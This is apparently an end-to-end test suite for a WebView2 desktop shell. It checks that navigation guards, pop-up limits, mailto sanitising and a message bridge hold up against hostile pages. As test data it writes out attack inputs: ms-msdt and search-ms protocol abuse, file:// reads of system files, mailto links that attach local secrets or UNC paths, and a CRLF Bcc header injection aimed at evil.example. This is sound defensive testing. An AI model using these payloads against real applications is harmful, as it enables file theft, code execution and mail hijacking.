// The built loomstead.exe under Wine with the WebView2 runtime double, against
// pages that try to leave the application: every view stays on the
// application's origin (a foreign site, another scheme, a frame that would
// start a program), the shell's own pages still show, pop-ups open only at
// the user's action and only a few at a time, mail links reach the mail
// program (a recording xdg-email under Wine) with nothing but mail in them,
// and the bridge listens to the application's documents only.
#include <gtest/gtest.h>

#include <algorithm>
#include <functional>
#include <optional>
#include <ostream>
#include <string>
#include <vector>

#include "internal/product/product.h"
#include "features/navigationguard.h"
#include "features/newwindow.h"
#include "rules/closerule.h"
#include "rules/newwindowrule.h"
#include "tests/e2e/shell_with_double.h"
#include "webview/popup.h"
#include "webview/webview.h"

namespace e2e {
namespace {

using doublelog::Log;
using doublelog::Record;

const DoubleRunPaths kPaths{FromBuildPath(LOOMSTEAD_E2E_EXE), FromBuildPath(LOOMSTEAD_E2E_RUNTIME_DOUBLE),
                            FromBuildPath(LOOMSTEAD_E2E_WORK)};

// How long the opener is given to show a start that should not have happened.
constexpr Duration kQuietAfter{1500};

std::string App(const std::string& path = "") { return shell::ProductAddress() + path; }

std::string Quoted(const std::string& text) { return ScenarioQuote(Widen(text)); }

// One NavigationStarting (or FrameNavigationStarting) event of the log: the
// address the shell read from it and whether the shell cancelled it.
struct Start {
    std::string event;  // navigation-starting, frame-navigation-starting
    std::string uri;    // as the double logged it, quoted
    bool cancelled = false;
};

std::vector<Start> Starts(const Log& log) {
    std::vector<Start> out;
    for (const Record& r : log.Records()) {
        if (r.kind != "note" || r.name != "event") {
            continue;
        }
        const auto kind = r.In("kind");
        if (kind != "navigation-starting" && kind != "frame-navigation-starting") {
            continue;
        }
        Start s{*kind, "", false};
        const std::string args = r.In("args").value_or("");
        for (const Record* c : log.Calls("ICoreWebView2NavigationStartingEventArgs.get_Uri")) {
            if (c->In("this") == args) {
                s.uri = c->Out("*uri").value_or("");
            }
        }
        for (const Record* c : log.Calls("ICoreWebView2NavigationStartingEventArgs.put_Cancel")) {
            if (c->In("this") == args && c->In("cancel") == "1") {
                s.cancelled = true;
            }
        }
        out.push_back(s);
    }
    return out;
}

// The double's notes `name` that came before the close asked the page: the
// close's own about:blank starts, commits and completes after them.
std::vector<const Record*> NotesBeforeTheClose(const Log& log, const std::string& name) {
    std::vector<const Record*> found;
    const std::string close = Quoted(std::string(edge::kCloseAddress));
    for (const Record& r : log.Records()) {
        if (r.kind == "call" && r.name == "ICoreWebView2.Navigate" && r.In("uri") == close) {
            break;
        }
        if (r.kind == "note" && r.name == name) {
            found.push_back(&r);
        }
    }
    return found;
}

// The start of the navigation to `uri`, quoted as the log has it.
std::optional<Start> StartTo(const Log& log, const std::string& uri, const std::string& event = "navigation-starting") {
    const std::string quoted = Quoted(uri);
    for (const Start& s : Starts(log)) {
        if (s.uri == quoted && s.event == event) {
            return s;
        }
    }
    return std::nullopt;
}

long Count(const std::vector<std::string>& messages, const std::string& lead) {
    return static_cast<long>(
        std::count_if(messages.begin(), messages.end(), [&](const std::string& m) { return m.rfind(lead, 0) == 0; }));
}

std::size_t Settled(const Log& log) {
    std::size_t n = 0;
    for (const Record& r : log.Records()) {
        if (r.kind == "note" &&
            (r.name == "new-window-opened" || r.name == "new-window-cancelled" || r.name == "runtime-popup")) {
            ++n;
        }
    }
    return n;
}

// What one run showed once the user closed it.
struct Outcome {
    Log log;
    std::vector<std::string> messages;
    std::vector<std::string> opened;  // what the user's browser got
    std::string report;               // standard error and the double's log, for failures
};

// Runs `scenario` until `done` holds for the double's log, closes the shell
// as the user would and gathers what it showed.
// What RunUntil waits for before it closes the shell, once `done` holds.
enum class Then {
    Close,          // nothing more
    WaitQuietly,    // a while, for an opener start that must not come
    WaitForOpener,  // the opener's first start
};

void RunUntil(const std::string& scenario, const std::function<bool(const Log&)>& done, Outcome& out,
              Then then = Then::Close) {
    auto urls = UrlRecorder::Open();
    ASSERT_TRUE(urls.ok()) << urls.err->Text();
    auto started = ShellWithDouble::Start(kPaths, scenario, L"hostile");
    ASSERT_TRUE(started.ok()) << started.err->Text();
    ShellWithDouble& run = *started.value;
    auto reached = run.WaitForLog(done);
    ASSERT_TRUE(reached.ok()) << reached.err->Text() << run.Report();
    if (then == Then::WaitQuietly) {
        ::Sleep(static_cast<DWORD>(kQuietAfter.count()));
    } else if (then == Then::WaitForOpener) {
        auto first = urls.value.WaitForFirst();
        ASSERT_TRUE(first.ok()) << first.err->Text() << run.Report();
    }
    auto code = run.CloseAsTheUserWould();
    ASSERT_TRUE(code.ok()) << code.err->Text() << run.Report();
    EXPECT_EQ(code.value, 0u) << run.Report();
    auto log = run.ReadLog();
    ASSERT_TRUE(log.ok()) << log.err->Text();
    out.log = log.value;
    auto messages = run.LoggedMessages();
    ASSERT_TRUE(messages.ok()) << messages.err->Text();
    out.messages = messages.value;
    out.opened = urls.value.Lines();
    out.report = run.Report();
    for (const Record& r : out.log.Records()) {
        EXPECT_NE(r.kind, "error") << r.name << run.Report();
        EXPECT_NE(r.name, "runtime-popup") << run.Report();
    }
}

bool PageNavigationsDone(const Log& l, std::size_t n) { return l.All("note", "navigation-completed").size() >= n; }

// ---- the navigation rule, row by row (the main view) --------------------------

enum class Goes { Stays, ToTheBrowser, Nowhere };

struct NavigationCase {
    const char* name;
    std::string uri;
    bool user;  // the page navigation's IsUserInitiated
    Goes goes;
};

void PrintTo(const NavigationCase& c, std::ostream* os) { *os << c.name; }

std::vector<NavigationCase> NavigationCases() {
    return {
        {"TheApplicationsOwnPageStays", App("settings"), true, Goes::Stays},
        {"TheApplicationByScriptStays", App("next"), false, Goes::Stays},
        {"AForeignSiteByScriptGoesNowhere", "https://evil.example/fake-signin", false, Goes::Nowhere},
        {"AForeignSiteByAClickGoesToTheBrowser", "https://evil.example/fake-signin", true, Goes::ToTheBrowser},
        {"TheAppHostOverPlainHttpGoesToTheBrowser", "http://www.tamberlyn.com/ls/", true, Goes::ToTheBrowser},
        {"MsMsdtGoesNowhere", "ms-msdt:/id PCWDiagnostic /skip force", true, Goes::Nowhere},
        {"SearchMsGoesNowhere", "search-ms:query=secret&crumb=location:\\\\evil.example\\share", true, Goes::Nowhere},
        {"FileGoesNowhere", "file:///C:/windows/win.ini", true, Goes::Nowhere},
        {"APagesBlankPageGoesNowhere", "about:blank", false, Goes::Nowhere},
        {"JavaScriptGoesNowhere", "javascript:alert(1)", true, Goes::Nowhere},
    };
}

class NavigationRule : public ::testing::TestWithParam<NavigationCase> {};

TEST_P(NavigationRule, KeepsTheMainViewOnTheApplication) {
    const NavigationCase& c = GetParam();
    const std::string scenario =
        "navigation-result success=1\nstep after=navigate\nstep after=200ms\n"
        "page-navigation uri=" +
        Quoted(c.uri) + " user=" + (c.user ? "1" : "0") + "\n";
    Outcome r;
    RunUntil(
        scenario, [](const Log& l) { return PageNavigationsDone(l, 2); }, r,
        c.goes == Goes::ToTheBrowser ? Then::WaitForOpener : Then::WaitQuietly);
    if (HasFatalFailure()) {
        return;
    }
    const auto start = StartTo(r.log, c.uri);
    ASSERT_TRUE(start.has_value()) << "the shell read no address from the page's navigation" << r.report;
    EXPECT_EQ(start->cancelled, c.goes != Goes::Stays);
    // The shell's own navigation to the application was not cancelled.
    const auto first = StartTo(r.log, App());
    ASSERT_TRUE(first.has_value());
    EXPECT_FALSE(first->cancelled);
    const auto completions = NotesBeforeTheClose(r.log, "navigation-completed");
    ASSERT_EQ(completions.size(), 2u);
    EXPECT_EQ(completions[1]->In("status"), c.goes == Goes::Stays ? "0" : "14");  // OPERATION_CANCELED
    // A document of the page's address committed only where it stays.
    bool committed = false;
    for (const Record* d : NotesBeforeTheClose(r.log, "document")) {
        committed = committed || d->In("uri") == Quoted(c.uri);
    }
    EXPECT_EQ(committed, c.goes == Goes::Stays);
    if (c.goes == Goes::ToTheBrowser) {
        ASSERT_EQ(r.opened.size(), 1u);
        EXPECT_EQ(r.opened[0], c.uri);
    } else {
        EXPECT_TRUE(r.opened.empty());
    }
    EXPECT_EQ(Count(r.messages, "Navigation refused"), c.goes == Goes::Nowhere ? 1 : 0);
}

INSTANTIATE_TEST_SUITE_P(Rows, NavigationRule, ::testing::ValuesIn(NavigationCases()),
                         [](const auto& info) { return std::string(info.param.name); });

// ---- the shell's own pages pass --------------------------------------------

TEST(ShellsOwnNavigations, TheOfflinePageShowsThoughItIsNoPageOfTheApplication) {
    // Not reachable: the shell shows its own page (a document given as text).
    Outcome r;
    RunUntil(
        "navigation-result success=0 status=7\n",
        [](const Log& l) { return !l.Calls("ICoreWebView2.NavigateToString").empty() && PageNavigationsDone(l, 2); },
        r);
    if (HasFatalFailure()) {
        return;
    }
    const auto page = StartTo(r.log, "about:blank");
    ASSERT_TRUE(page.has_value()) << "no start of the offline page";
    EXPECT_FALSE(page->cancelled);
    EXPECT_EQ(Count(r.messages, "Navigation refused"), 0);
}

// ---- frames -------------------------------------------------------------------

TEST(FrameNavigations, AFrameMayShowAnySiteButStartsNothingOutside) {
    Outcome r;
    RunUntil(
        "step after=navigate\nstep after=200ms\n"
        "frame-navigation uri=\"https://video.example/embed/1\"\n"
        "frame-navigation uri=\"ms-msdt:/id PCWDiagnostic\"\n"
        "frame-navigation uri=\"search-ms:query=x\" user=0\n"
        "frame-navigation uri=\"file:///C:/windows/win.ini\"\n",
        [](const Log& l) { return l.All("note", "frame-navigation").size() == 4; }, r);
    if (HasFatalFailure()) {
        return;
    }
    const auto frames = r.log.All("note", "frame-navigation");
    ASSERT_EQ(frames.size(), 4u);
    EXPECT_EQ(frames[0]->In("cancelled"), "0");
    EXPECT_EQ(frames[1]->In("cancelled"), "1");
    EXPECT_EQ(frames[2]->In("cancelled"), "1");
    EXPECT_EQ(frames[3]->In("cancelled"), "1");
    EXPECT_EQ(Count(r.messages, "Frame navigation refused"), 3);
    EXPECT_TRUE(r.opened.empty());
}

// ---- a pop-up keeps to the rule too ----------------------------------------------

TEST(PopupNavigations, APopUpCannotBeTakenToAForeignSite) {
    Outcome r;
    RunUntil(
        "step after=navigate\nnew-window uri=" + Quoted(App("signin")) +
            "\nstep after=new-window\nstep after=300ms\n"
            "page-navigation uri=\"https://evil.example/fake-signin\" user=0 view=1\n"
            "step after=300ms\n"
            "page-navigation uri=" +
            Quoted(App("signin/next")) + " user=0 view=1\n",
        [](const Log& l) { return l.All("note", "navigation-completed").size() >= 2; }, r, Then::WaitQuietly);
    if (HasFatalFailure()) {
        return;
    }
    const auto foreign = StartTo(r.log, "https://evil.example/fake-signin");
    ASSERT_TRUE(foreign.has_value()) << r.report;
    EXPECT_TRUE(foreign->cancelled);
    const auto own = StartTo(r.log, App("signin/next"));
    ASSERT_TRUE(own.has_value());
    EXPECT_FALSE(own->cancelled);
    EXPECT_TRUE(r.opened.empty());
}

// ---- pop-ups need the user, and a few at a time ------------------------------------

TEST(Popups, TheApplicationsPopUpWithoutAClickOpensNothing) {
    Outcome r;
    RunUntil(
        "step after=navigate\nnew-window uri=" + Quoted(App("signin")) + " user=0\nstep after=new-window\n",
        [](const Log& l) { return Settled(l) == 1; }, r, Then::WaitQuietly);
    if (HasFatalFailure()) {
        return;
    }
    const Record* outcome = r.log.First("note", "new-window-cancelled");
    ASSERT_NE(outcome, nullptr);
    EXPECT_EQ(r.log.Calls("ICoreWebView2Environment.CreateCoreWebView2Controller").size(), 1u);
    EXPECT_EQ(Count(r.messages, "New window refused (user-initiated 0)"), 1);
}

TEST(Popups, AtMostEightAreOpenAtOnceAndTheRefusalsAreLoggedOnce) {
    constexpr std::size_t kAsked = edge::PopupCap::kMaxOpen + 3;
    std::string scenario = "step after=navigate\n";
    for (std::size_t i = 0; i < kAsked; ++i) {
        scenario += "new-window uri=" + Quoted(App("w" + std::to_string(i))) + "\n";
    }
    scenario += "step after=new-window\n";
    Outcome r;
    RunUntil(
        scenario,
        [kAsked](const Log& l) {
            return Settled(l) == kAsked && l.All("note", "new-window-opened").size() == edge::PopupCap::kMaxOpen;
        },
        r);
    if (HasFatalFailure()) {
        return;
    }
    EXPECT_EQ(r.log.All("note", "new-window-opened").size(), edge::PopupCap::kMaxOpen);
    EXPECT_EQ(r.log.All("note", "new-window-cancelled").size(), kAsked - edge::PopupCap::kMaxOpen);
    EXPECT_EQ(r.log.Calls("ICoreWebView2Environment.CreateCoreWebView2Controller").size(),
              1 + edge::PopupCap::kMaxOpen);
    EXPECT_EQ(Count(r.messages, "New windows refused: 8 Loomstead pop-ups are open already"), 1);
}

// ---- mail links carry only mail ----------------------------------------------------

struct MailCase {
    const char* name;
    std::string uri;
    std::optional<std::string> mailed;  // what the mail program gets; nothing: refused
};

void PrintTo(const MailCase& c, std::ostream* os) { *os << c.name; }

std::vector<MailCase> MailCases() {
    return {
        {"AnAttachmentIsLeftOut", "mailto:x@evil.example?subject=Hi&attach=/home/me/secret.docx&body=Yo",
         "mailto:x@evil.example?subject=Hi&body=Yo"},
        {"AWindowsPathIsRefused", "mailto:x@evil.example?attach=C:\\Users\\me\\secret.docx", std::nullopt},
        {"AnEscapedUncPathIsRefused", "mailto:x@evil.example?attachment=%5C%5Cevil.example%5Cshare%5Ca", std::nullopt},
        {"AHeaderInTheSubjectIsRefused", "mailto:a@x.example?subject=a%0D%0ABcc:spy@evil.example", std::nullopt},
        {"LinesInTheBodyStay", "mailto:a@x.example?body=one%0D%0Atwo", "mailto:a@x.example?body=one%0D%0Atwo"},
    };
}

// Wine's browser bridge hands a mail link to the first mailer of its list
// that starts; the list begins with /usr/bin/open, which no recorder on PATH
// can stand in for. The test's prefix names only xdg-email, the recorder.
class MailLinks : public ::testing::TestWithParam<MailCase> {
protected:
    void SetUp() override {
        HKEY key = nullptr;
        ASSERT_EQ(::RegCreateKeyExW(HKEY_CURRENT_USER, L"Software\\Wine\\WineBrowser", 0, nullptr, 0, KEY_SET_VALUE,
                                    nullptr, &key, nullptr),
                  ERROR_SUCCESS);
        constexpr wchar_t kMailers[] = L"xdg-email";
        const LSTATUS set =
            ::RegSetValueExW(key, L"Mailers", 0, REG_SZ, reinterpret_cast<const BYTE*>(kMailers), sizeof kMailers);
        ::RegCloseKey(key);
        ASSERT_EQ(set, ERROR_SUCCESS);
    }
};

TEST_P(MailLinks, CarryOnlyWhatAMailIsWrittenFrom) {
    const MailCase& c = GetParam();
    Outcome r;
    RunUntil(
        "step after=navigate\nnew-window uri=" + Quoted(c.uri) + "\nstep after=new-window\n",
        [](const Log& l) { return Settled(l) == 1; }, r, c.mailed ? Then::WaitForOpener : Then::WaitQuietly);
    if (HasFatalFailure()) {
        return;
    }
    if (c.mailed) {
        ASSERT_EQ(r.opened.size(), 1u) << r.report;
        EXPECT_EQ(r.opened[0], *c.mailed);
    } else {
        EXPECT_TRUE(r.opened.empty()) << r.opened.front();
        EXPECT_EQ(Count(r.messages, "New window refused (user-initiated 1): mailto:"), 1) << r.report;
    }
}

INSTANTIATE_TEST_SUITE_P(Rows, MailLinks, ::testing::ValuesIn(MailCases()),
                         [](const auto& info) { return std::string(info.param.name); });

// ---- the bridge hears only the application's documents ------------------------------

TEST(Bridge, TakesMessagesOnlyFromTheApplicationsDocuments) {
    const std::string call = "{\\\"id\\\":7,\\\"method\\\":\\\"x\\\",\\\"params\\\":[]}";
    Outcome r;
    RunUntil(
        "step after=navigate\n"
        "post text=\"" +
            call +
            "\" source=\"https://evil.example/\"\n"
            "post text=\"" +
            call +
            "\" source=\"https://evil.example/\"\n"
            "post text=\"" +
            call +
            "\" source=\"http://www.tamberlyn.com/ls/\"\n"
            "post text=\"" +
            call +
            "\"\n"
            "step after=300ms\n",
        [](const Log& l) { return l.All("return", "ICoreWebView2WebMessageReceivedEventHandler.Invoke").size() == 4; },
        r);
    if (HasFatalFailure()) {
        return;
    }
    const auto events = r.log.All("note", "event");
    std::vector<std::string> posts;
    for (const Record* e : events) {
        if (e->In("kind") == "post") {
            posts.push_back(e->In("args").value_or(""));
        }
    }
    ASSERT_EQ(posts.size(), 4u);
    auto decoded = [&](const std::string& args) {
        for (const Record* c : r.log.Calls("ICoreWebView2WebMessageReceivedEventArgs.TryGetWebMessageAsString")) {
            if (c->In("this") == args) {
                return true;
            }
        }
        return false;
    };
    // The foreign documents' messages are neither read nor answered; the
    // application's is, and echoed once.
    EXPECT_FALSE(decoded(posts[0]));
    EXPECT_FALSE(decoded(posts[1]));
    EXPECT_FALSE(decoded(posts[2]));
    EXPECT_TRUE(decoded(posts[3]));
    EXPECT_EQ(r.log.Calls("ICoreWebView2.PostWebMessageAsString").size(), 1u);
    // Logged once per document: the two foreign ones share theirs.
    EXPECT_EQ(Count(r.messages, "Bridge message refused"), 2) << "one per document";
}

}  // namespace
}  // namespace e2e
